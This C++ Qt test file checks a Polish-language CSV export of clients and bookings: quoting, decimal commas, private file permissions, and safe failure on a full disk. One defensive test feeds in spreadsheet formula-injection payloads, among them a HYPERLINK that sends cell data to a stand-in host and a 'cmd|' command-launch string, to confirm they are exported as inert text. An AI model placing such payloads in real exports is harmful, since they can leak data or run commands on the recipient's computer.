// The clients and bookings as CSV files for a Polish spreadsheet.

#include "database/client_store.h"
#include "database/csv_export.h"
#include "database/csv_writer.h"
#include "database/export_store.h"
#include "database/rows.h"
#include "database/schema.h"
#include "datasafe_fixture.h"
#include "features/data_safety/data_safety.h"

#include <QDir>
#include <QFutureWatcher>
#include <QJsonArray>
#include <QJsonDocument>
#include <QProcess>
#include <QSignalSpy>
#include <QUrl>

using namespace vantrel;
using namespace vantrel::test;

namespace {

// The file as Python's standard csv reader sees it, with ';' between fields.
QList<QStringList> readWithPython(const QString &path) {
  // The utf-8-sig codec drops the byte order mark, so the first heading compares without it.
  // newline='' keeps Python from translating line breaks inside fields, which would turn \r\n into
  // \n. json.dumps escapes non-ASCII letters, so the Polish text comes through the pipe whatever
  // the locale.
  static const char *script = R"(
import csv, json, sys
with open(sys.argv[1], encoding='utf-8-sig', newline='') as f:
    print(json.dumps(list(csv.reader(f, delimiter=';'))))
)";
  QProcess python;
  python.start(QStringLiteral("python3"),
               {QStringLiteral("-c"), QString::fromLatin1(script), path});
  // waitForFinished is also false when python3 cannot start or takes over 20 seconds; a Python
  // exception shows as a non-zero exit code.
  if (!python.waitForFinished(20000) || python.exitCode() != 0)
    throw std::runtime_error(python.readAllStandardError().toStdString());
  QList<QStringList> rows;
  // The outer array holds the rows, each inner one its fields. The csv reader yields strings only,
  // so toString loses nothing.
  for (const QJsonValue &row : QJsonDocument::fromJson(python.readAllStandardOutput()).array()) {
    QStringList fields;
    for (const QJsonValue &field : row.toArray())
      fields << field.toString();
    rows << fields;
  }
  return rows;
}

// One value with everything that forces quoting: the separator, quotes, a bare line feed and a
// \r\n pair. A reader or writer that normalised line ends would return a different text.
const QString kTricky = QStringLiteral("Średnio; \"bardzo\" dobrze\nDruga linia\r\nTrzecia");

} // namespace

class CsvExportTest : public QObject {
  Q_OBJECT

private slots:
  void initTestCase() {
    QStandardPaths::setTestModeEnabled(true);
    ::umask(022);
  }

  void fieldsAreQuotedOnlyWhenTheyMustBe_data() {
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("written");
    QTest::newRow("plain") << "Zażółć gęślą jaźń"
                           << "Zażółć gęślą jaźń";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("separator") << "a;b"
                               << "\"a;b\"";
    // The inner quote is doubled and the whole field wrapped: 12" ekran becomes "12"" ekran".
    QTest::newRow("quote") << "12\" ekran"
                           << "\"12\"\" ekran\"";
    QTest::newRow("line feed") << "a\nb"
                               << "\"a\nb\"";
    QTest::newRow("carriage return") << "a\rb"
                                     << "\"a\rb\"";
    // Fields are split at semicolons, so a decimal comma needs no quotes.
    QTest::newRow("comma stays bare") << "72,5"
                                      << "72,5";
  }
  void fieldsAreQuotedOnlyWhenTheyMustBe() {
    QFETCH(QString, value);
    QFETCH(QString, written);
    QCOMPARE(CsvWriter::field(value), written);
  }

  void storedValuesReadAsAPolishSpreadsheetExpects_data() {
    using K = schema::ColumnKind;
    QTest::addColumn<QVariant>("stored");
    QTest::addColumn<int>("kind");
    QTest::addColumn<QString>("text");
    QTest::newRow("decimal comma") << QVariant(72.5) << int(K::Real) << "72,5";
    QTest::newRow("no group separator") << QVariant(12345.25) << int(K::Real) << "12345,25";
    QTest::newRow("whole real") << QVariant(80.0) << int(K::Real) << "80";
    QTest::newRow("integer") << QVariant(qlonglong(10000)) << int(K::Int) << "10000";
    QTest::newRow("true") << QVariant(qlonglong(1)) << int(K::Bool) << "tak";
    QTest::newRow("false") << QVariant(qlonglong(0)) << int(K::Bool) << "nie";
    QTest::newRow("null") << QVariant() << int(K::Text) << "";
    // Numbers the export writes itself stay numbers; only text is guarded.
    QTest::newRow("negative real") << QVariant(-5.5) << int(K::Real) << "-5,5";
    QTest::newRow("negative integer") << QVariant(qlonglong(-3)) << int(K::Int) << "-3";
    QTest::newRow("text like a number")
        << QVariant(QStringLiteral("-5,5")) << int(K::Text) << "'-5,5";
    QTest::newRow("local time")
        << QVariant(QDateTime(QDate(2026, 12, 15), QTime(18, 45, 59)).toSecsSinceEpoch())
        << int(K::DateTime) << "2026-12-15 18:45";
  }
  void storedValuesReadAsAPolishSpreadsheetExpects() {
    QFETCH(QVariant, stored);
    QFETCH(int, kind);
    QFETCH(QString, text);
    QCOMPARE(csvValue(stored, schema::ColumnKind(kind)), text);
  }

  void textThatWouldRunAsAFormulaIsShownAsText_data() {
    QTest::addColumn<QString>("stored");
    QTest::addColumn<QString>("read"); // as the reader gives the cell back
    QTest::newRow("plain") << "Ból kolana"
                           << "Ból kolana";
    QTest::newRow("empty") << ""
                           << "";
    QTest::newRow("formula") << "=HYPERLINK(\"http://x.example/?\"&A1;\"Kliknij\")"
                             << "'=HYPERLINK(\"http://x.example/?\"&A1;\"Kliknij\")";
    QTest::newRow("plus") << "+1+1"
                          << "'+1+1";
    QTest::newRow("minus") << "-2+3+cmd|' /C calc'!A0"
                           << "'-2+3+cmd|' /C calc'!A0";
    QTest::newRow("at") << "@SUM(1;2)"
                        << "'@SUM(1;2)";
    QTest::newRow("tab") << "\t=1+1"
                         << "'\t=1+1";
    QTest::newRow("carriage return") << "\r=1+1"
                                     << "'\r=1+1";
    QTest::newRow("full-width equals") << "＝1+1"
                                       << "'＝1+1";
    QTest::newRow("inside, not at the start") << "a=1+1"
                                              << "a=1+1";
    QTest::newRow("apostrophe already") << "'=1"
                                        << "'=1";
    QTest::newRow("line break first") << "\n=1"
                                      << "\n=1";
  }
  void textThatWouldRunAsAFormulaIsShownAsText() {
    QFETCH(QString, stored);
    QFETCH(QString, read);
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path(), 1, 1);
    {
      // Outside text in every kind of cell: a client's name and notes, a
      // booking's note, a questionnaire answer, a question of the template.
      RawDb raw(file.path());
      raw.exec(QStringLiteral("UPDATE clients SET name = ?, notes = ?"), {stored, stored});
      raw.exec(QStringLiteral("UPDATE bookings SET client_note = ?"), {stored});
      raw.exec(QStringLiteral("UPDATE client_questionnaires SET allergies = ?"), {stored});
      raw.exec(QStringLiteral("INSERT INTO questionnaire_templates (id, coach_id, name) VALUES "
                              "('t', 'default', 'Ankieta')"));
      raw.exec(QStringLiteral("INSERT INTO questionnaire_fields (id, template_id, field_key, "
                              "label, field_type, section) VALUES ('f', 't', 'medications', ?, "
                              "'text', 'health')"),
               {stored.isEmpty() ? QStringLiteral("Leki") : stored});
    }
    QTemporaryDir out;

    const CsvExportResult result = take(ExportStore(*db).exportCsv(out.path()));

    const QList<QStringList> clients = readWithPython(result.clientsPath);
    QCOMPARE(clients.size(), 2);
    const QStringList header = clients[0];
    const QStringList row = clients[1];
    QCOMPARE(row[0], read);
    QCOMPARE(row[header.indexOf(QStringLiteral("Notatki"))], read);
    QCOMPARE(row[header.indexOf(QStringLiteral("allergies"))], read);
    if (!stored.isEmpty())
      QCOMPARE(row[header.indexOf(read)], QStringLiteral("brak"));
    const QList<QStringList> bookings = readWithPython(result.bookingsPath);
    QCOMPARE(bookings[1][0], read);
    QCOMPARE(bookings[1][6], read);
  }

  void exportedFilesAreReadableByTheirOwnerOnly() {
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path());
    QTemporaryDir out;
    // An earlier export of the day, readable by all, is replaced by a private one.
    const QString earlier = out.filePath(
        QStringLiteral("klienci-%1.csv").arg(QDate::currentDate().toString(Qt::ISODate)));
    {
      QFile made(earlier);
      QVERIFY(made.open(QIODevice::WriteOnly));
    }
    QCOMPARE(::chmod(QFile::encodeName(earlier).constData(), 0644), 0);

    const CsvExportResult result = take(ExportStore(*db).exportCsv(out.path()));

    QCOMPARE(result.clientsPath, earlier);
    QCOMPARE(modeOf(result.clientsPath), 0600);
    QCOMPARE(modeOf(result.bookingsPath), 0600);
    QVERIFY(QFileInfo(earlier).size() > 100);
  }

  void exportRoundTripsThroughAStandardReader() {
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path(), 2, 3);
    {
      RawDb raw(file.path());
      raw.exec(QStringLiteral("UPDATE clients SET notes = ?, phone = '+48 600 100 200' WHERE id = "
                              "'c0'"),
               {kTricky});
      raw.exec(QStringLiteral("UPDATE bookings SET coach_note = ?, status = 'accepted' WHERE id = "
                              "'b1'"),
               {kTricky});
      raw.exec(QStringLiteral("UPDATE client_questionnaires SET allergies = ? WHERE id = 'q1'"),
               {QStringLiteral("orzechy; \"gluten\"")});
      raw.exec(QStringLiteral("INSERT INTO clients (id, name, email) VALUES ('c9', 'Bez ankiety', "
                              "'')"));
    }
    QTemporaryDir out;

    QFutureWatcher<CsvExportResult> watcher;
    QList<int> progress;
    connect(&watcher, &QFutureWatcherBase::progressValueChanged, this,
            [&progress](int value) { progress << value; });
    auto exported = ExportStore(*db).exportCsv(out.path());
    watcher.setFuture(exported);
    const CsvExportResult result = take(exported);

    QCOMPARE(QFileInfo(result.clientsPath).fileName(),
             QStringLiteral("klienci-%1.csv").arg(QDate::currentDate().toString(Qt::ISODate)));
    QCOMPARE(QFileInfo(result.bookingsPath).fileName(),
             QStringLiteral("rezerwacje-%1.csv").arg(QDate::currentDate().toString(Qt::ISODate)));
    QCOMPARE(result.clients, 3);
    QCOMPARE(result.bookings, 3);
    QCOMPARE(QDir(out.path()).entryList(QDir::Files).size(), 2);
    QVERIFY(QTest::qWaitFor([&] { return !progress.isEmpty() && progress.last() == 6; }, 2000));

    QFile raw(result.clientsPath);
    QVERIFY(raw.open(QIODevice::ReadOnly));
    QVERIFY(raw.readAll().startsWith("\xEF\xBB\xBF"));

    const QList<QStringList> clients = readWithPython(result.clientsPath);
    QCOMPARE(clients.size(), 4); // header and three clients
    const QStringList header = clients[0];
    QCOMPARE(header.mid(0, 3), (QStringList{QStringLiteral("Imię i nazwisko"),
                                            QStringLiteral("E-mail"), QStringLiteral("Telefon")}));
    for (const QStringList &row : clients)
      QCOMPARE(row.size(), header.size());
    // Sorted by name: "Bez ankiety", then the two with questionnaires.
    QCOMPARE(clients[1][0], QStringLiteral("Bez ankiety"));
    const QStringList first = clients[2];
    QCOMPARE(first[0], QStringLiteral("Łucja Żółć 0"));
    QCOMPARE(first[header.indexOf(QStringLiteral("Notatki"))], kTricky);
    // Shown as typed: the apostrophe only keeps a spreadsheet from computing it.
    QCOMPARE(first[header.indexOf(QStringLiteral("Telefon"))], QStringLiteral("'+48 600 100 200"));
    QCOMPARE(first[header.indexOf(QStringLiteral("Aktywny"))], QStringLiteral("tak"));
    // Questionnaire answers by their template questions (the seed is not run
    // here, so by their keys).
    QCOMPARE(first[header.indexOf(QStringLiteral("weight"))], QStringLiteral("70,5"));
    QCOMPARE(first[header.indexOf(QStringLiteral("age"))], QStringLiteral("30"));
    QCOMPARE(first[header.indexOf(QStringLiteral("gdprConsent"))], QStringLiteral("tak"));
    QCOMPARE(clients[3][header.indexOf(QStringLiteral("allergies"))],
             QStringLiteral("orzechy; \"gluten\""));
    QCOMPARE(clients[1][header.indexOf(QStringLiteral("weight"))], QString());

    const QList<QStringList> bookings = readWithPython(result.bookingsPath);
    QCOMPARE(bookings.size(), 4);
    QCOMPARE(bookings[0], (QStringList{"Klient", "Siłownia", "Rodzaj wizyty", "Status", "Początek",
                                       "Koniec", "Notatka klienta", "Notatka trenera"}));
    const QStringList second = bookings[2];
    QCOMPARE(second[0], QStringLiteral("Łucja Żółć 1"));
    QCOMPARE(second[1], QStringLiteral("Siłownia Źródło"));
    QCOMPARE(second[2], QStringLiteral("Trening personalny"));
    QCOMPARE(second[3], QStringLiteral("accepted"));
    QCOMPARE(second[4], QDateTime::fromSecsSinceEpoch(1766003600).toString("yyyy-MM-dd HH:mm"));
    QCOMPARE(second[5], QDateTime::fromSecsSinceEpoch(1766007200).toString("yyyy-MM-dd HH:mm"));
    QCOMPARE(second[6], QStringLiteral("Proszę o godzinę 1"));
    QCOMPARE(second[7], kTricky);
  }

  void questionsOfTheTemplateNameTheAnswerColumns() {
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path(), 1, 0);
    {
      RawDb raw(file.path());
      raw.exec(QStringLiteral("INSERT INTO questionnaire_templates (id, coach_id, name) VALUES "
                              "('t', 'default', 'Ankieta')"));
      raw.exec(QStringLiteral("INSERT INTO questionnaire_fields (id, template_id, field_key, "
                              "label, field_type, section) VALUES ('f', 't', 'weight', 'Waga "
                              "(kg)', 'number', 'body')"));
    }
    QTemporaryDir out;
    const CsvExportResult result = take(ExportStore(*db).exportCsv(out.path()));
    const QStringList header = readWithPython(result.clientsPath).value(0);
    QVERIFY(header.contains(QStringLiteral("Waga (kg)")));
    QVERIFY(!header.contains(QStringLiteral("weight")));
  }

  // A disk too small for the export. The test stands it in with
  // FileSizeLimit (RLIMIT_FSIZE on this process): every write past the size
  // fails as on a full disk, here while the bookings file is being written,
  // after the clients file was complete.
  void exportOntoAFullDiskReplacesNothing_data() {
    QTest::addColumn<bool>("earlier");
    QTest::newRow("an earlier export of the day stays") << true;
    QTest::newRow("no file is left where there was none") << false;
  }
  void exportOntoAFullDiskReplacesNothing() {
    QFETCH(bool, earlier);
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path(), 20, 100);
    QTemporaryDir out;
    const QString day = QDate::currentDate().toString(Qt::ISODate);
    const QStringList names{"klienci-" + day + ".csv", "rezerwacje-" + day + ".csv"};
    if (earlier)
      take(ExportStore(*db).exportCsv(out.path()));
    QList<QByteArray> before;
    for (const QString &name : names)
      before << fileHash(out.filePath(name));
    // More rows since, and how large their export is.
    RawDb(file.path())
        .exec(
            QStringLiteral("INSERT INTO bookings (id, client_id, gym_id, slot_type_id, start_time, "
                           "end_time, client_note) SELECT 'more' || id, client_id, gym_id, "
                           "slot_type_id, start_time + 86400, end_time + 86400, client_note FROM "
                           "bookings"));
    QTemporaryDir scratch;
    const CsvExportResult measured = take(ExportStore(*db).exportCsv(scratch.path()));
    const qint64 clientsSize = QFileInfo(measured.clientsPath).size();
    const qint64 bookingsSize = QFileInfo(measured.bookingsPath).size();
    QVERIFY(bookingsSize > clientsSize + 2000);
    DataSafety *safety = DataSafety::instance();
    safety->setDatabase(db.get());
    QSignalSpy reports(safety, &DataSafety::reported);

    std::pair<QString, bool> report;
    {
      FileSizeLimit full(rlim_t(clientsSize + 1000));
      QVERIFY(full.effective());
      safety->exportCsv(QUrl::fromLocalFile(out.path()));
      QVERIFY(reports.wait(10000));
      report = {reports[0][0].toString(), reports[0][1].toBool()};
    }

    const auto &[text, failed] = report;
    QVERIFY(failed);
    QVERIFY2(text.startsWith(QStringLiteral("Eksport nie powiódł się: Nie można zapisać pliku ") +
                             QDir::toNativeSeparators(out.filePath(names[1])) +
                             QStringLiteral(": Plik przekracza rozmiar dozwolony na tym dysku")),
             qPrintable(text));
    QVERIFY(text.endsWith(QStringLiteral("Wcześniejsze pliki eksportu pozostały bez zmian.")));
    for (int i = 0; i < names.size(); ++i)
      QCOMPARE(fileHash(out.filePath(names[i])), before[i]);
    // Nothing half-written stays behind either.
    QCOMPARE(QDir(out.path()).entryList(QDir::Files | QDir::Hidden),
             earlier ? names : QStringList());
    DataSafety::resetForTesting();
  }

  void leftoversOfAnExportCutShortGoWithTheNext() {
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path());
    QTemporaryDir out;
    const QString day = QDate::currentDate().toString(Qt::ISODate);
    const QString leftover = out.filePath("klienci-" + day + ".csv.part-0badf00d");
    const QString others = out.filePath(QStringLiteral("notatki.csv.part-0badf00d"));
    for (const QString &path : {leftover, others}) {
      QFile made(path);
      QVERIFY(made.open(QIODevice::WriteOnly));
      made.write("Imię;E-mail\r\nŁucja;");
    }

    take(ExportStore(*db).exportCsv(out.path()));

    QVERIFY(!QFileInfo::exists(leftover));
    QVERIFY(QFileInfo::exists(others)); // not the export's own
  }

  void failedExportLeavesNoFile() {
    StoreFile file;
    auto db = file.open();
    fillStore(*db, file.path());
    QTemporaryDir out;
    const QString folder = out.filePath(QStringLiteral("locked"));
    ReadOnlyFolder locked(folder);
    if (!locked.effective())
      QSKIP("this machine cannot make a folder read-only");

    QVERIFY(!failureOf(ExportStore(*db).exportCsv(folder)).isEmpty());
    QVERIFY(
        !failureOf(ExportStore(*db).exportCsv(out.filePath(QStringLiteral("missing")))).isEmpty());

    QVERIFY(QDir(folder).entryList(QDir::Files | QDir::Hidden).isEmpty());
    QCOMPARE(take(ClientStore(*db).getAllClients()).size(), 3);
  }
};

QTEST_GUILESS_MAIN(CsvExportTest)
#include "tst_csv_export.moc"
